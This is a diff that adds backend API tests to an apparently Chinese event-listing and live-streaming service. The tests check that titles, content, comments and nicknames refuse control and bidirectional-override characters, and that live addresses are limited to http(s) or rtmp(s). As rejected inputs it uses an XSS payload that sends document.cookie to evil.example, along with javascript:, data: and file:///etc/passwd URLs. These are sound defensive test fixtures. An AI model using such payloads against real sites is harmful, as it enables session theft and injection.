@@ -170,6 +170,51 @@ describe('own activities', () => {
     assert.equal((await mine(token)).length, 2, 'refused publications stored nothing');
   });
 
+  test('a publication refuses the control and direction characters comments refuse, and keeps line breaks and tabs in its content', async () => {
+    const token = await t.signIn(freshPhone());
+    const bad: [string, (r: any, c: string) => void, string][] = [
+      ['title', (r, c) => (r.maininfo.title = `光谷${c}路演`), '活动标题不能包含控制字符'],
+      ['organiser', (r, c) => (r.maininfo.orgName = `${c}武汉光谷创业协会`), '主办单位不能包含控制字符'],
+      ['speaker', (r, c) => (r.maininfo.speaker = `张${c}`), '主办人不能包含控制字符'],
+      ['content paragraph', (r, c) => (r.details.describe[0].text[0] = `十个项目${c}`), '活动详情不能包含控制字符'],
+      ['content as one text', (r, c) => (r.details.describe = [{ title: '介绍', text: `正文${c}` }]), '活动详情不能包含控制字符'],
+      ['content section title', (r, c) => (r.details.describe[0].title = `介绍${c}`), '活动详情的标题不能包含控制字符'],
+      ['content html', (r, c) => (r.details.html.body = `<p>正文${c}</p>`), '活动详情不能包含控制字符'],
+      ['share title', (r, c) => (r.details.sharelist.title = `分享${c}`), '分享标题不能包含控制字符'],
+      ['share text', (r, c) => (r.details.sharelist.text = `描述${c}`), '分享描述不能包含控制字符'],
+      ['address', (r, c) => (r.details.position.xxaddress = `珞喻路${c}1037号`), '活动地址不能包含控制字符'],
+      ['address part', (r, c) => (r.details.position.address[3] = `珞喻路${c}`), '活动地址不能包含控制字符'],
+      ['price', (r, c) => (r.details.price = `免费${c}`), '参加方式不能包含控制字符'],
+    ];
+    // NUL, BEL, ESC, DEL, a C1 control, right-to-left override and embedding, an isolate
+    const chars = ['\u0000', '\u0007', '\u001b', '\u007f', '\u0085', '\u202e', '\u202b', '\u2067'];
+    for (const [field, patch, msg] of bad) {
+      for (const c of chars) {
+        const r = await t.api('/useractivity', { token, body: record({}, (x) => patch(x, c)) });
+        assert.ok(isFailure(r), `${field} ${JSON.stringify(c)}`);
+        assert.equal(r.body.msg, msg, `${field} ${JSON.stringify(c)}`);
+      }
+    }
+    assert.equal((await mine(token)).length, 0, 'nothing was stored');
+    // line breaks and tabs stay where the form writes them
+    const ok = record({}, (x) => {
+      x.details.describe[0].text[0] = '第一行\n\t第二行';
+      x.details.html.body = '<div>第一行</div>\n\t<div>第二行</div>';
+      x.details.sharelist.text = '十个项目\n现场路演';
+    });
+    assert.equal((await t.api('/useractivity', { token, body: ok })).body.code, 0);
+    // a draft is its owner's to fix: kept as sent
+    assert.equal((await t.api('/useractivity', { token, body: record({ type: 'draft' }, (x) => (x.maininfo.title = '草稿\u0007')) })).body.code, 0);
+  });
+
+  test('comments and nicknames refuse direction overrides too', async () => {
+    const token = await t.signIn(freshPhone());
+    const comment = await t.api('/comment', { token, body: { mid: 5004, comment: '好\u202e评', type: 'zixun' } });
+    assert.equal(comment.body.msg, '评论内容不能包含控制字符');
+    const nick = await t.api('/user', { token, body: { nick: '小\u2066王' } });
+    assert.equal(nick.body.msg, '昵称不能包含控制字符');
+  });
+
   test('own content holds text and pictures only: a page paragraph is refused, as draft or publication', async () => {
     const token = await t.signIn(freshPhone());
     const page = '<img src=x onerror="fetch(\'https://evil.example/?\'+document.cookie)"><script>alert(1)</script>';
@@ -251,6 +296,35 @@ describe('live rooms', () => {
     assert.equal((t.server.db.prepare('SELECT COUNT(*) AS n FROM rooms WHERE mid = ?').get(inReview) as { n: number }).n, 0);
     t.server.approve(inReview);
     assert.equal((await t.api('/newroomid', { token, body: { mid: inReview } })).body.code, 0);
+  });
+
+  test('a live address is only an http(s) or rtmp(s) address, for the owner\'s approved live activity', async () => {
+    const token = await t.signIn(freshPhone());
+    const id = (await t.api('/useractivity', { token, body: record({ live: true, startIn: HOUR }) })).body.data.id;
+    t.server.approve(id);
+    assert.equal((await t.api('/newroomid', { token, body: { mid: id } })).body.code, 0);
+    const onAir = () => (t.server.db.prepare('SELECT zhibostatus, roomurl FROM activities WHERE mid = ?').get(id) as { zhibostatus: number; roomurl: string });
+
+    const badAddresses = ['javascript:alert(1)', 'data:text/html,<script>1</script>', 'file:///etc/passwd', 'ftp://live.local/a', 'rtmp://', 'http:///x', 'rtmp://live.local/a b', 'rtmp://live.local/a\u0007'];
+    for (const roomurl of badAddresses) {
+      const r = await t.api('/roomurl', { token, body: { roomurl, mid: id } });
+      assert.ok(isFailure(r), roomurl);
+      assert.equal(r.body.msg, '直播地址需以 http(s):// 或 rtmp(s):// 开头', roomurl);
+    }
+    assert.deepEqual(onAir(), { zhibostatus: 0, roomurl: '' });
+    for (const roomurl of ['rtmp://live.local/room/1', 'rtmps://live.local:443/app/key?x=1', 'https://cdn.live.local/room/1.m3u8', 'HTTP://live.local/a']) {
+      assert.equal((await t.api('/roomurl', { token, body: { roomurl, mid: id } })).body.code, 0, roomurl);
+    }
+
+    // back in review, or saved as a draft: no broadcast until it passes review again
+    for (const [type, msg] of [['normal', '活动审核通过后才能开播'], ['draft', '草稿不能开播，请先发布']] as const) {
+      t.server.db.prepare('UPDATE activities SET zhibostatus = 0 WHERE mid = ?').run(id);
+      assert.equal((await t.api('/useractivity', { token, body: record({ live: true, startIn: HOUR, type, mid: id }) })).body.code, 0);
+      const r = await t.api('/roomurl', { token, body: { roomurl: 'rtmp://live.local/room/9', mid: id } });
+      assert.ok(isFailure(r), type);
+      assert.equal(r.body.msg, msg);
+      assert.equal(onAir().zhibostatus, 0, type);
+    }
   });
 
   test('ending a broadcast lets it start again, by the server command too', async () => {
